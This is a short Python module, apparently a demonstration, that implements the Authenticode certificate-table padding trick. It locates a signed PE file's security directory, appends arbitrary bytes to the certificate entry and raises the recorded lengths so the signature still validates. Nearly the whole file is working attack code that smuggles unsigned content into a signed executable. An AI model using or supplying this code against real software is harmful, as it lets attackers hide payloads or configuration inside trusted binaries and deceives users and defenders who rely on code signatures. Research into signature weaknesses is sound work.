"""What an attacker can do to an Authenticode-signed program without breaking its signature:
add bytes to the certificate table and raise the table's lengths, which the signature's
hash leaves out."""
import struct


def certificate_directory(program):
    """File offset of the security entry of the program's data directories."""
    pe = struct.unpack_from("<I", program, 0x3C)[0]
    optional = pe + 24
    magic = struct.unpack_from("<H", program, optional)[0]
    return optional + (96 if magic == 0x10B else 112) + 4 * 8


def stuff_certificate_table(signed, extra):
    """`signed` with `extra` appended to its (last and only) certificate entry, the entry's
    length and the table's length raised by as much. Zeros pad `extra` to a multiple of
    8 bytes, as verifiers expect of entry lengths."""
    extra = extra + bytes(-len(extra) % 8)
    program = bytearray(signed)
    entry = certificate_directory(program)
    offset, size = struct.unpack_from("<II", program, entry)
    if offset == 0 or offset + size != len(program):
        raise ValueError("the program's certificate table does not end the file")
    length = struct.unpack_from("<I", program, offset)[0]
    struct.pack_into("<I", program, offset, length + len(extra))
    struct.pack_into("<I", program, entry + 4, size + len(extra))
    return bytes(program) + extra
